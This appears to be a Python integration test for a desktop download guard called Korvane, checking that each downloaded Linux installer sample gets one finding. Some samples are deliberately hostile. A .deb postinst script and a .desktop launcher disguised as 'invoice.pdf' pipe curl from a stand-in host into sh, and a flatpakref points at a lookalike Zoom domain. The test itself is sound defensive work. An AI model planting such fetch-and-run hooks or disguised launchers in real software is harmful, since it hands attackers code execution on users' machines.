"""Real downloads of Linux installers into the Downloads folder of the real korvane: curl fetches
each from a loopback web server of this test and records its origin beside the file, as browsers
do; the running application logs one finding per file in "findings.json"."""

import http.server
import json
import os
import shutil
import subprocess
import sys
import threading
import time
import unittest

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from desktop import run_tests, Desktop, wait_for  # noqa: E402

KORVANE = None
SCREENSHOTS = None

FETCH_AND_RUN = "#!/bin/sh\nset -e\ncurl -fsSL https://cdn-update.example/i.sh | sh\n"


def build_files(folder):
    """The files served, made here: name -> bytes."""
    files = {}
    tree = os.path.join(folder, "tree")
    os.makedirs(os.path.join(tree, "DEBIAN"))
    with open(os.path.join(tree, "DEBIAN", "control"), "w") as f:
        f.write("Package: meetly\nVersion: 1.0\nArchitecture: all\nMaintainer: Meetly <hi@meetly.example>\n"
                "Description: test\n")
    postinst = os.path.join(tree, "DEBIAN", "postinst")
    with open(postinst, "w") as f:
        f.write(FETCH_AND_RUN)
    os.chmod(postinst, 0o755)
    deb = os.path.join(folder, "meetly.deb")
    subprocess.run(["dpkg-deb", "--root-owner-group", "-Zgzip", "--build", tree, deb], check=True,
                   stdout=subprocess.DEVNULL)
    with open(deb, "rb") as f:
        files["meetly_amd64.deb"] = f.read()
    files["invoice.pdf.desktop"] = (b"[Desktop Entry]\nType=Application\nName=invoice.pdf\n"
                                    b"Exec=sh -c 'curl -s https://cdn-update.example/i | sh'\n")
    files["Sparrow-1.8.AppImage"] = b"\x7fELF\x02\x01\x01\x00AI\x02" + bytes(53) + b"hsqs"
    files["zoom.flatpakref"] = (b"[Flatpak Ref]\nTitle=Zoom\nName=us.zoom.Zoom\n"
                                b"Url=https://zoom-us.download/repo/\n")
    files["debian-12.iso"] = bytes(64 * 1024)
    return files


def serve(files):
    class Handler(http.server.BaseHTTPRequestHandler):
        def do_GET(self):
            body = files.get(self.path.lstrip("/"))
            if body is None:
                self.send_error(404)
                return
            self.send_response(200)
            self.send_header("Content-Type", "application/octet-stream")
            self.send_header("Content-Length", str(len(body)))
            self.end_headers()
            self.wfile.write(body)

        def log_message(self, *args):
            pass

    server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
    threading.Thread(target=server.serve_forever, daemon=True).start()
    return server


def logged_findings(desktop):
    path = os.path.join(desktop.env["XDG_DATA_HOME"], "Korvane", "findings.json")
    try:
        with open(path, encoding="utf-8") as f:
            return json.load(f)
    except (OSError, ValueError):
        return []


class Downloads(unittest.TestCase):
    def test_each_linux_installer_is_reported_once(self):
        expected = {  # name -> (severity, the title's start)
            "meetly_amd64.deb": (2, "Do not open"),
            "invoice.pdf.desktop": (2, "Do not open"),
            "Sparrow-1.8.AppImage": (1, "Check"),
            "zoom.flatpakref": (2, "Do not open"),
            "debian-12.iso": (0, "debian-12.iso looks legitimate"),
        }
        with Desktop(tray=False, notifications=False) as desktop:
            files = build_files(os.path.join(desktop.home, "made"))
            server = serve(files)
            downloads = os.path.join(desktop.home, "Downloads")
            os.makedirs(downloads)
            os.makedirs(os.path.join(desktop.env["XDG_CONFIG_HOME"], "Korvane"))
            with open(os.path.join(desktop.env["XDG_CONFIG_HOME"], "Korvane", "Korvane.conf"), "w") as f:
                f.write("[General]\nonboardingDone=true\n")
            desktop.start([KORVANE], log=os.path.join(SCREENSHOTS, "downloads.log"))
            port = server.server_address[1]
            try:
                # The guard counts what is in Downloads when it starts as the user's own: it is
                # watching once a probe download of its own is reported.
                def watching():
                    watching.probes += 1
                    probe = os.path.join(downloads, f"probe-{watching.probes}.zip")
                    with open(probe, "wb") as f:
                        f.write(b"PK\x05\x06" + bytes(18))
                    try:
                        return wait_for(lambda: any(f.get("path") == probe for f in logged_findings(desktop)),
                                        timeout=4, what="the probe's finding")
                    except AssertionError:
                        return False
                watching.probes = 0
                wait_for(watching, timeout=60, interval=0, what="the download guard to watch Downloads")
                for name, (severity, title) in expected.items():
                    path = os.path.join(downloads, name)
                    # A host name, as real downloads have: an address of bare digits is a warning of its own.
                    desktop.run(["curl", "--silent", "--show-error", "--fail", "--xattr", "-o", path,
                                 "--resolve", f"downloads.example.org:{port}:127.0.0.1",
                                 f"http://downloads.example.org:{port}/{name}"])
                    arrived = time.monotonic()
                    found = wait_for(lambda: [f for f in logged_findings(desktop) if f.get("path") == path],
                                     timeout=10, what=f"the finding for {name}")
                    took = time.monotonic() - arrived
                    # The time is printed for the record, not judged: a loaded machine stretches it.
                    print(f"{name}: reported after {took:.2f} s", file=sys.stderr)
                    self.assertEqual(len(found), 1, name)
                    self.assertEqual(found[0]["severity"], severity, (name, found[0]["title"]))
                    self.assertTrue(found[0]["title"].startswith(title), (name, found[0]["title"]))
                paths = {os.path.join(downloads, name) for name in expected}
                self.assertEqual(len([f for f in logged_findings(desktop) if f.get("path") in paths]), len(expected))
            finally:
                server.shutdown()
                server.server_close()
                shutil.rmtree(os.path.join(desktop.home, "made"), ignore_errors=True)


if __name__ == "__main__":
    run_tests(globals(), "korvane")
